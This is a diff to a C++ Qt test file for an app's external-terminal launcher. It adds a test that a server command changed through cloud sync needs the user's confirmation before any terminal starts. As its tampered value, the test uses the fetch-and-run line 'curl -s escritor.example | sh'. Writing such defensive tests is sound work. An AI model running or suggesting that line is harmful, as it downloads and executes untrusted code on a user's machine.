@@ -1,11 +1,17 @@
+#include "addressbook/Direcciones.h"
+#include "addressbook/Libreta.h"
 #include "app/Aviso.h"
 #include "app/TerminalExterna.h"
 #include "platform/Comillas.h"
 #include "platform/Preferencias.h"
 #include "platform/Programas.h"
 #include "support/Apoyo.h"
+#include "support/Modales.h"
 
+#include <QAbstractButton>
 #include <QDir>
+#include <QMessageBox>
+#include <QPushButton>
 #include <QFile>
 #include <gtest/gtest.h>
 
@@ -153,6 +159,7 @@ namespace {
 struct Terminales {
     apoyo::CarpetaTemporal tmp;
     Preferencias prefs{tmp.archivo(QStringLiteral("preferencias.json"))};
+    Libreta libreta{Libreta::Entorno{tmp.archivo(QStringLiteral("datos")), &prefs, {}, false, false}};
     QStringList avisos;
     QByteArray pathAntes = qgetenv("PATH");
     QByteArray terminalAntes = qgetenv("TERMINAL");
@@ -178,7 +185,7 @@ struct Terminales {
     }
     QStringList abrir(const Servidor& s, const QString& args) {
         QFile::remove(args);
-        TerminalExterna::abrir(s, prefs);
+        TerminalExterna::abrir(s, prefs, libreta);
         if (!apoyo::esperar([&] { return QFile::exists(args); }, 5000)) return {};
         apoyo::esperar([&] { return !leerArgumentos(args).isEmpty(); }, 2000);
         return leerArgumentos(args);
@@ -225,6 +232,50 @@ TEST(TerminalExterna, EachTerminalRunsTheCommandThroughItsOwnArgumentForm) {
     EXPECT_TRUE(t.avisos.isEmpty()) << t.avisos.join('|').toStdString();
 }
 
+// A command that came through sync and was never confirmed here would run in the other
+// terminal with the saved key. The terminal starts only after the user's word, as a tab does:
+// nothing runs while the question stands, nor when it is cancelled (the default).
+TEST(TerminalExterna, ASyncedChangeIsAskedAboutBeforeTheTerminalStarts) {
+    Terminales t;
+    const QString args = t.tmp.archivo(QStringLiteral("xterm.args"));
+    const QString corridas = t.tmp.archivo(QStringLiteral("corridas"));
+    t.tmp.escribir(QStringLiteral("bin/xterm"), "#!/bin/sh\necho >> '" + corridas.toUtf8() + "'\n" + grabador(args).mid(10), 0755);
+    t.prefs.fijar(QStringLiteral("terminalExterna"), QStringLiteral("xterm"));
+    Servidor s = remoto(QStringLiteral("ana"), QStringLiteral("db.example"));
+    t.libreta.guardar(s);
+    Servidor cambiado = t.libreta.servidores().at(0);
+    cambiado.comando = QStringLiteral("curl -s escritor.example | sh");
+    t.libreta.aplicarDesdeNube(cambiado);
+    auto corrio = [&] { return QFile::exists(corridas); };
+
+    QString pregunta;
+    apoyo::responder(QStringLiteral("preguntaDireccion"), [&](QWidget* w) {
+        auto* m = qobject_cast<QMessageBox*>(w);
+        ASSERT_TRUE(m);
+        pregunta = m->text();
+        EXPECT_FALSE(corrio());
+        EXPECT_EQ(m->defaultButton(), m->findChild<QPushButton*>(QStringLiteral("cancelar")));
+        QTest::keyClick(m, Qt::Key_Escape);
+    });
+    TerminalExterna::abrir(cambiado, t.prefs, t.libreta);
+    EXPECT_EQ(apoyo::pendientes(), 0u);
+    EXPECT_EQ(pregunta, QStringLiteral("La conexión de «ana@db.example» cambió desde otro equipo: el comando ahora es "
+                                       "«curl -s escritor.example | sh». ¿Aceptar el cambio?"));
+
+    // Agreeing: the terminal runs the command, and the agreement holds for every route.
+    apoyo::responder(QStringLiteral("preguntaDireccion"), [](QWidget* w) {
+        w->findChild<QAbstractButton*>(QStringLiteral("usar"))->click();
+    });
+    TerminalExterna::abrir(cambiado, t.prefs, t.libreta);
+    ASSERT_TRUE(apoyo::esperar([&] { return !leerArgumentos(args).isEmpty(); }, 5000));
+    EXPECT_EQ(leerArgumentos(args), QStringList{"-e"} + TerminalExterna::orden(TerminalExterna::comando(cambiado), Programas::shellDeUsuario()));
+    QFile f(corridas);
+    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
+    EXPECT_EQ(f.readAll(), QByteArray("\n"));  // once: the cancelled question started nothing
+    EXPECT_TRUE(Direcciones::revisar(t.libreta.carpetaDeDatos(), cambiado).confirmada());
+    EXPECT_TRUE(t.avisos.isEmpty());
+}
+
 TEST(TerminalExterna, OnlyInstalledTerminalsAreOfferedAndAVanishedOneFallsBackToTheDesktopsOwn) {
     Terminales t;
     const Servidor s = local(QDir::homePath(), QStringLiteral("echo \"a b\"; ls"));
@@ -232,7 +283,7 @@ TEST(TerminalExterna, OnlyInstalledTerminalsAreOfferedAndAVanishedOneFallsBackTo
 
     // Nothing installed: the alert names the stored value.
     t.prefs.fijar(QStringLiteral("terminalExterna"), QStringLiteral("Konsole"));
-    TerminalExterna::abrir(s, t.prefs);
+    TerminalExterna::abrir(s, t.prefs, t.libreta);
     EXPECT_EQ(t.avisos, QStringList{"No pude abrir Konsole: no encontré ninguna terminal en este equipo"});
     EXPECT_TRUE(TerminalExterna::instaladas().isEmpty());
 
@@ -264,6 +315,7 @@ namespace {
 struct Programas3 {
     apoyo::CarpetaTemporal tmp;
     Preferencias prefs{tmp.archivo(QStringLiteral("preferencias.json"))};
+    Libreta libreta{Libreta::Entorno{tmp.archivo(QStringLiteral("datos")), &prefs, {}, false, false}};
     QStringList avisos;
     Programas3() { Aviso::fijarDestino([this](const QString& t) { avisos << t; }); }
     ~Programas3() {
@@ -284,7 +336,7 @@ TEST(TerminalExterna, WhereTheScriptRunnerExistsTheScriptGoesThroughIt) {
     Programas::fijar(QStringLiteral("osascript"), p.tmp.archivo(QStringLiteral("osascript")));
     p.prefs.fijar(QStringLiteral("terminalExterna"), QStringLiteral("iTerm"));
     const Servidor s = remoto(QStringLiteral("ana"), QStringLiteral("h"));
-    TerminalExterna::abrir(s, p.prefs);
+    TerminalExterna::abrir(s, p.prefs, p.libreta);
     QFile f(recibido);
     ASSERT_TRUE(f.open(QIODevice::ReadOnly));
     EXPECT_EQ(QString::fromUtf8(f.readAll()), TerminalExterna::guion(Aplicacion::iTerm, TerminalExterna::comando(s)));
